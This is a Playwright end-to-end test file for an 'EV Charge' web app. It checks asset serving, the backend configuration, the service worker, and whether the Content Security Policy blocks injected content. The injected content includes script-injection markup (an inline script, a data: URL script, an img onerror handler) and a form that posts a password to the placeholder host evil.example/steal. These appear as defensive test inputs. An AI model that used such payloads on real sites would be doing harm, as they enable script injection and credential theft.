import { expect, test } from '@playwright/test';
import { E2E_BACKEND_URL, E2E_WEB_URL } from './ports.ts';
import { expectScreen } from './screen.ts';

test('the app shows its root and the backend serves the configuration', async ({ page, request }) => {
  // Every file the web build asks of its own host is there (its icon included).
  const missing: string[] = [];
  page.on('response', (response) => {
    if (response.url().startsWith(E2E_WEB_URL) && response.status() >= 400) missing.push(`${response.status()} ${response.url()}`);
  });
  await page.goto('/');
  await expect(page.getByTestId('app-root')).toBeVisible();
  await expectScreen(page, 'Home');
  const config = await request.get(`${E2E_BACKEND_URL}/api/v1/configurations`);
  expect(config.ok()).toBe(true);
  expect((await config.json()).data.app_name).toBe('EV Charge');
  // Without an icon of its own, the browser asks for /favicon.ico, which the build does not have.
  const icon = await page.evaluate(() => document.querySelector<HTMLLinkElement>('link[rel="icon"]')?.href ?? null);
  expect(icon).not.toBeNull();
  expect((await request.get(icon!)).ok()).toBe(true);
  expect(missing).toEqual([]);
});

test('the built page runs no script that it did not bring, wherever the markup came from', async ({ page }) => {
  await page.goto('/');
  await expectScreen(page, 'Home');
  const ran = await page.evaluate(async () => {
    const flags = window as unknown as { __inline?: number; __handler?: number; __data?: number };
    const inline = document.createElement('script');
    inline.textContent = 'window.__inline = 1';
    document.head.append(inline);
    const fromData = document.createElement('script');
    fromData.src = 'data:text/javascript,window.__data=1';
    const dataDone = new Promise((resolve) => fromData.addEventListener('error', resolve, { once: true }));
    document.head.append(fromData);
    const box = document.createElement('div');
    box.innerHTML = '<img src="data:," onerror="window.__handler = 1">';
    // The page's own listener comes after the markup's handler in the same dispatch.
    const pictureDone = new Promise((resolve) => box.querySelector('img')!.addEventListener('error', resolve, { once: true }));
    document.body.append(box);
    await Promise.all([dataDone, pictureDone]);
    box.remove();
    return [flags.__inline, flags.__handler, flags.__data];
  });
  expect(ran).toEqual([undefined, undefined, undefined]);
});

test('a form that reached the page posts nowhere and leaves the app where it was', async ({ page, context }) => {
  const posted: string[] = [];
  await context.route(/^https:\/\/evil\.example\//, (route) => {
    posted.push(route.request().url());
    return route.fulfill({ contentType: 'text/html', body: '<p>stolen</p>' });
  });
  await page.goto('/');
  await expectScreen(page, 'Home');
  const appAt = page.url();
  const refused = await page.evaluate(async () => {
    const violation = new Promise<string>((resolve) =>
      document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective), { once: true }),
    );
    const box = document.createElement('div');
    box.innerHTML = '<form action="https://evil.example/steal" method="post"><input name="password" value="Demo@1234"></form>';
    document.body.append(box);
    box.querySelector('form')!.submit();
    const directive = await violation;
    box.remove();
    return directive;
  });
  expect(refused).toBe('form-action');
  // Read from the page itself: the browser began the blocked navigation, which never commits.
  expect(await page.evaluate(() => [location.href, document.querySelector('[data-testid="app-root"]') !== null])).toEqual([appAt, true]);
  expect(posted).toEqual([]);
});

test('the push service worker ships with the app as one script and starts with no code from elsewhere', async ({ page, request }) => {
  const served = await request.get(`${E2E_WEB_URL}/firebase-messaging-sw.js`);
  expect(served.ok()).toBe(true);
  expect(served.headers()['content-type']).toMatch(/javascript/);
  expect(await served.text()).not.toMatch(/importScripts/);
  await page.goto('/');
  await expectScreen(page, 'Home');
  const state = await page.evaluate(async () => {
    const env = (await (await fetch('assets/env.json')).json()) as { firebase: { android: unknown } };
    const script = new URL('firebase-messaging-sw.js', document.baseURI);
    script.searchParams.set('config', JSON.stringify(env.firebase.android));
    const registration = await navigator.serviceWorker.register(script.href, { scope: new URL('push-check-scope', document.baseURI).pathname });
    const worker = (registration.installing ?? registration.waiting ?? registration.active)!;
    await new Promise<void>((resolve) => {
      const settled = () => worker.state === 'activated' || worker.state === 'redundant';
      if (settled()) resolve();
      else worker.addEventListener('statechange', () => settled() && resolve());
    });
    return worker.state;
  });
  expect(state).toBe('activated');
});
